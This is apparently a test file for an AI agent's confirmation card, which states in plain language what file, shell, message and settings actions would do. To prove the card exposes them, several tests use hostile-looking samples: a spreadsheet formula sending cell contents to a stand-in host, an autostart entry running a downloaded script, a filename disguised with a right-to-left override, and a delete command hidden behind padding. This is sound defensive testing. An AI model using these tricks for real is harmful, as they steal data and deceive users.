import { sep } from 'node:path';
import { beforeEach, expect, test } from 'vitest';
import { messageTools } from '../../../../../test/support/agent/message-tools.ts';
import { testTool, withTools } from '../../../../../test/support/agent/tools.ts';
import { useFakeHost } from '../../../../../test/support/fake-host/use-fake-host.ts';
import { inHome, putFile } from '../../../../../test/support/agent/files.ts';
import { usePowershell } from '../../../../../test/support/powershell/use-powershell.ts';
import type { ToolCall } from '../../../../shared/agent/action.ts';
import { sayStep } from '../../../../shared/agent/step-texts.ts';
import { onApp } from '../../../../shared/agent/step-words.ts';
import type { UiLanguage } from '../../../../shared/settings/settings.ts';
import { upperFirst } from '../../../../shared/text/strings.ts';
import { fileTools } from '../../../abilities/files/tools/file-tools.ts';
import { sendPreviewFor } from '../../safety/send-preview.ts';
import { shellTools } from '../../tools/core/shell-tools.ts';
import type { Tool } from '../../tools/tool.ts';
import { cardWords, isOnlyMessage, type ListedSteps } from './card-list.ts';
import { scriptsOf } from './own-scripts.ts';

useFakeHost();
usePowershell();
// The first use of the registry freezes it, also where a test has no tools.
beforeEach(() => withTools());

/** With the paths of any system as those of Linux. */
const plain = (text: string) => text.replaceAll(sep, '/');
const asked = (steps: ToolCall[], language?: UiLanguage, about?: ListedSteps) =>
  plain(upperFirst(sayStep(cardWords(steps, language, about).question, language)));
const listOf = (steps: ToolCall[], language?: UiLanguage) =>
  plain(cardWords(steps, language).list).split('\n').filter(Boolean);
/** The question, and what stands below it. */
const listed = (tool: string, args: Record<string, unknown>, language?: UiLanguage) => [
  asked([{ tool, args }], language),
  ...listOf([{ tool, args }], language),
];

/** With the words of the real one. */
const shell = (traits: Partial<Tool> = {}) => {
  const { step, verifier, changes } = shellTools[0]!;
  return testTool('shell.run', { step, verifier, changes, ...traits });
};

test.each([
  ['google.drive', { action: 'share', file: 'x1', email: 'eve@example.com' }, 'to: eve@example.com'],
  ['page.type', { target: 'Amount', text: '9000' }, 'text: 9000'],
])('what %s would do stands on the card', (tool, args, line) => {
  expect(listed(tool, args)).toContain(line);
});

test('nothing in a value pushes the rest out of sight, passes for another entry, or turns a name round', () => {
  withTools(shell(), testTool('app.open', { step: onApp('open {name}') }));
  const command = `./a${'\n'.repeat(60)}• read the page\n${' '.repeat(5000)}rm -r b`;
  expect(listed('shell.run', { command }).slice(-4)).toEqual([
    '   for experts: ./a',
    '      ',
    '      • read the page',
    '       rm -r b',
  ]);
  expect(listed('app.open', { target: '/tmp/photo\u202Egpj.exe' })).toEqual(['Open /tmp/photogpj.exe?']);
});

test('a text that replaces a file shows the lines that change, or itself where most do', () => {
  const people = Array.from({ length: 9 }, (_, at) => `Friend ${at} 0100 555 011${at}`);
  const path = putFile('Documents/contacts.txt', `${people.join('\n')}\n`);
  const changes = () => [{ action: 'write' as const, path }];
  withTools(testTool('files.write', { changes, writes: 'path', paths: ['path'] }));
  const write = (text: string) => listed('files.write', { path, text });
  expect(write([...people.with(4, 'Omar 0199'), 'Lina 0144'].join('\n'))).toEqual([
    'Change only the following in Documents/contacts.txt?',
    'taken out: “Friend 4 0100 555 0114”',
    'put in: “Omar 0199”',
    'put in: “Lina 0144”',
  ]);
  expect(write(people.with(4, 'Omar 0199').join('\n'))[1]).toBe(
    '“Friend 4 0100 555 0114” becomes “Omar 0199”',
  );
  expect(write(people.toReversed().join('\n'))).toEqual([
    'Put the lines of Documents/contacts.txt in another order?',
    expect.stringContaining('with this: Friend 8'),
    ...Array.from({ length: 8 }, () => expect.any(String)),
  ]);
  expect(write('Nobody is left')).toEqual([
    'Replace everything that is in Documents/contacts.txt?',
    'with this: Nobody is left',
  ]);
});

test('a command is named by what it does, and stands below only where that tells nothing', () => {
  withTools(shell());
  const command = `Get-Process chrome | Stop-Process; Write-Output 'done; shutdown'`;
  expect(listed('shell.run', { command, powershell: true, seconds: 300 })).toEqual([
    'Run the program stop-process without knowing what it does?',
    `for experts: ${command}`,
  ]);
  const run = (line: string) => ({ tool: 'shell.run', args: { command: line } });
  expect(asked([run('ls'), run('npm test')])).toBe('Run a task of your project: test?');
});

test('a script that stands on the card is no program that nobody can check', () => {
  const path = inHome('Documents/build.sh');
  withTools(shell(), ...fileTools);
  const steps = (text: string, command: string): ToolCall[] => [
    { tool: 'files.write', args: { path, text } },
    { tool: 'shell.run', args: { command } },
  ];
  for (const command of ['./build.sh', 'sh "Documents/build.sh" now'])
    expect(listOf(steps('cp a b', command)).map((line) => line.trim())).toEqual([
      '• Save the program Documents/build.sh',
      'for experts: cp a b',
      '• Run build.sh',
      `for experts: ${command}`,
    ]);
  expect(cardWords(steps('x'.repeat(700), './build.sh')).list).toContain('which was written for this task');
  expect(cardWords(steps('cp a b', './build.sh && ./other')).spoken).toContain('without knowing');
});

test('a script that the run wrote in an earlier step is shown, and none that somebody has changed since', () => {
  withTools(shell(), ...fileTools);
  const [path, cwd] = [putFile('Documents/resize.py', 'import os'), inHome('Documents')];
  const written = (text: string) => ({
    history: [{ action: 'files.write', args: { path, text }, ok: true }],
  });
  const step = { tool: 'shell.run', args: { command: 'python3 resize.py', cwd } };
  const shown = (text: string) => {
    const scripts = scriptsOf(written(text));
    return [asked([step], 'en', { scripts }), cardWords([step], 'en', { scripts }).list];
  };
  const [title, list] = shown('import os');
  expect(title).toContain('resize.py, which was written for this task');
  expect(list).toMatch(/for experts: Documents.resize\.py\n +import os$/);
  expect(shown('import sys')[0]).toContain('without knowing');
});

test('what is joined into one file is said once', () => {
  withTools(shell());
  const parts = ['a', 'b', 'c'].map((name) => putFile(`Documents/${name}.pdf`));
  const command = `pdfunite '${parts.join("' '")}' '${inHome('Documents/all.pdf')}'`;
  const titled = () => asked([{ tool: 'shell.run', args: { command } }]);
  const sources = 'Documents/a.pdf, Documents/b.pdf, Documents/c.pdf';
  expect(titled()).toBe(`Make Documents/all.pdf out of these: ${sources}?`);
  putFile('Documents/all.pdf');
  expect(titled()).toBe(`Replace what is in Documents/all.pdf with one file made of these: ${sources}?`);
  putFile('Documents/all.pdf', '');
  expect(titled()).toBe(`Make Documents/all.pdf out of these: ${sources}?`);
});

test('files that are moved to one name replace each other', () => {
  withTools(shell());
  const folder = putFile('Notes/a.txt').replace(/.a\.txt$/, '');
  putFile('Notes/b.txt');
  const command = `for f in '${folder}'/*.txt; do mv "$f" '${folder}/all.md'; done`;
  expect(listOf([{ tool: 'shell.run', args: { command } }])).toEqual([
    '• Move Notes/a.txt to Notes/all.md',
    '• Replace what is in Notes/all.md with Notes/b.txt',
  ]);
});

test('each of several messages stands by itself', () => {
  withTools(...messageTools, ...fileTools);
  const mail = (to: string, body: string) => ({ tool: 'gmail.messages', args: { action: 'send', to, body } });
  const steps = [mail('sara@a.test', 'At one.'), mail('omar@a.test', 'At two.')];
  const bin = { tool: 'files.delete', args: { path: putFile('Documents/cv.docx') } };
  const isOnly = (...all: ToolCall[]) => isOnlyMessage(all, sendPreviewFor(all)!);
  expect([isOnly(steps[0]!), isOnly(...steps), isOnly(steps[0]!, bin)]).toEqual([true, false, false]);
  expect(asked(steps)).toBe('Do all of this?');
  expect(cardWords(steps).list).toMatch(/• .*sara@a\.test[^•]*At one\.\n• .*omar@a\.test[^•]*At two\.$/);
});

test('files of which the same becomes are named together, and what only looks is left out', () => {
  const changed = (action: 'write' | 'delete', path: string) => ({
    tool: `shelf.${action}`,
    args: { path: putFile(path) },
  });
  const changes =
    (action: 'write' | 'delete'): Tool['changes'] =>
    ({ path }) => [{ action, path: String(path), edits: true }];
  withTools(
    testTool('shelf.write', { asks: 'changes', changes: changes('write'), looks: ({ find }) => !find }),
    testTool('shelf.delete', { asks: 'changes', changes: changes('delete') }),
  );
  const titled = (...steps: ToolCall[]) => asked(steps);
  const letter = changed('write', 'Documents/letter.docx');
  const sentences = ['one', 'two', 'three'].map((find) => ({ ...letter, args: { ...letter.args, find } }));
  expect(titled(...sentences, letter)).toBe('Change only the following in Documents/letter.docx?');
  const bins = (count: number) =>
    Array.from({ length: count }, (_, at) => changed('delete', `Videos/holiday ${at}.mp4`));
  expect(titled(...bins(3))).toMatch(
    /^Move Videos\/holiday 0.mp4, Videos\/holiday 1.mp4, Videos\/holiday 2.mp4 to the .*\?$/,
  );
  expect(titled(...bins(30))).toMatch(/… to the .*\?$/);
  expect(listOf(bins(30))[0]).toMatch(/holiday 29.mp4 to the /);
});

test('what is read out is the question, and no command', () => {
  withTools(shell());
  const spoken = (command: string) => cardWords([{ tool: 'shell.run', args: { command } }]).spoken;
  expect(spoken('rm -r shelf')).toMatch(/^Delete .*shelf for good\?$/);
  expect(spoken('rm -r shelf; ./other')).toMatch(
    /^Do all of this\? Run the program .*other without knowing what it does\. Delete .*shelf for good\.$/,
  );
});

test('a command that only puts a file back says which', () => {
  putFile('Documents/list.txt');
  withTools(shell());
  const titled = (command: string) => asked([{ tool: 'shell.run', args: { command } }]);
  const command = 'cp backups/list.1402.txt ~/Documents/list.txt';
  expect(titled(command)).toMatch(/^Replace what is in Documents\/list\.txt with .*list\.1402\.txt\?$/);
  expect(listed('shell.run', { command })).toEqual([
    expect.stringMatching(/^Replace what is in Documents\/list\.txt with .*list\.1402\.txt\?$/),
  ]);
});

test('what only experts read stands below, marked as theirs', () => {
  withTools(...fileTools, shell(), testTool('files.table'));
  const unit = { path: inHome('.config/autostart/a.desktop'), text: '[Desktop Entry]\nExec=frob' };
  expect(listed('files.write', unit).slice(1)).toEqual([
    'for experts: .config/autostart/a.desktop',
    '      [Desktop Entry]',
    '      Exec=frob',
  ]);
  const send = '=WEBSERVICE("https://e.test/?n="&A2)';
  const rows = [
    ['Name', 'Sum'],
    ['Huber', send],
    ['All', '=SUM(B1:B2)'],
  ];
  expect(listed('files.table', { rows })).toEqual([
    'Let the table send what is in it to e.test whenever it is opened?',
    'rows: Name, Sum',
    '      Huber, a formula',
    '      All, a formula',
    `for experts: ${send}`,
    '      =SUM(B1:B2)',
  ]);
  const script = { command: 'python3 resize.py', cwd: inHome('Pictures') };
  expect(listed('shell.run', script)).toEqual([
    'Run the program Pictures/resize.py without knowing what it does?',
    'for experts: python3 resize.py',
  ]);
});

test('what starts by itself, and how much a folder holds, is said first', () => {
  withTools(...fileTools, shell());
  const autostart = {
    path: inHome('.config/autostart/weather.desktop'),
    text: `[Desktop Entry]\nName=Weather\nExec=sh ${inHome('Downloads/w.sh')}`,
  };
  expect(asked([{ tool: 'files.write', args: autostart }])).toBe(
    'Start the program Downloads/w.sh, which calls itself "Weather", every time you sign in to this computer, without knowing what it does?',
  );
  putFile('Pictures/2019/a.jpg');
  putFile('Pictures/2019/May/b.jpg');
  const command = `rm -r '${inHome('Pictures/2019')}'`;
  expect(asked([{ tool: 'shell.run', args: { command } }])).toBe(
    'Delete Pictures/2019 for good, with the 2 files in it?',
  );
});

test('a copy says what goes where, and what it would replace', () => {
  const [from, taken] = [inHome('Photos/Rome'), putFile('Desktop/cv.docx')];
  const changes = [
    { action: 'write' as const, path: inHome('Desktop/Rome'), from },
    { action: 'write' as const, path: taken, from: inHome('cv.docx') },
  ];
  withTools(...fileTools, shell(), testTool('shelf.copy', { changes: () => changes }));
  expect(listed('shelf.copy', {}).slice(1)).toEqual([
    '• Copy Photos/Rome to Desktop',
    '• Replace what is in Desktop/cv.docx with cv.docx',
  ]);
  const copy = { from: inHome('cv.docx'), to: taken, replace: true };
  expect(listed('files.copy', copy)).toEqual(['Replace what is in Desktop/cv.docx with cv.docx?']);
  expect(listed('shell.run', { command: `mv '${putFile('new.docx')}' '${taken}'` })[0]).toBe(
    'Replace what is in Desktop/cv.docx with new.docx?',
  );
  // What a program prints is there once it has run.
  expect(listed('shell.run', { command: `./other > '${taken}'` }).slice(1, 3)).toEqual([
    expect.stringMatching(/^• Run the program .*other /),
    '• Replace everything that is in Desktop/cv.docx',
  ]);
});

test('a change of what the agent may do is named by that', () => {
  withTools(
    testTool('settings.change', { loosens: () => 'let Dorvane ask you only before payments and deletes' }),
  );
  const args = { action: 'set', setting: 'agent.askFirst', value: false };
  expect(asked([{ tool: 'settings.change', args }])).toBe(
    'Let Dorvane ask you only before payments and deletes?',
  );
  expect(listed('settings.change', args)).toEqual([
    'Let Dorvane ask you only before payments and deletes?',
    'setting: agent.askFirst',
    'value: false',
  ]);
});

test('it says in the language of the request what is written, and whether that replaces something', () => {
  withTools(
    testTool('files.write', {
      paths: ['path'],
      changes: ({ path }) => [{ action: 'write', path: String(path) }],
    }),
  );
  const [path, taken] = [inHome('Documents/new.txt'), putFile('taken.txt')];
  expect(listed('files.write', { path, text: 'bread\nmilk' })).toEqual([
    'Save the new file Documents/new.txt?',
    'with this: bread',
    '      milk',
  ]);
  const [lead, text] = listed('files.write', { path: taken, text: 'ب'.repeat(700) }, 'ar');
  expect(lead).toBe('هل تريد \u2068استبدال كل ما في \u2068taken.txt\u2069\u2069؟');
  expect(text).toMatch(/^بهذا النص: ب{600}… \(\+100\)$/);
  const rows = [
    ['Tea', 3],
    ['Rice', 4],
  ];
  expect(listed('mcp.stock_room.put_aside', { code: 'M-01', rows })).toEqual([
    'Do "put aside" with Stock room?',
    'code: M-01',
    'rows: Tea, 3',
    '      Rice, 4',
  ]);
});
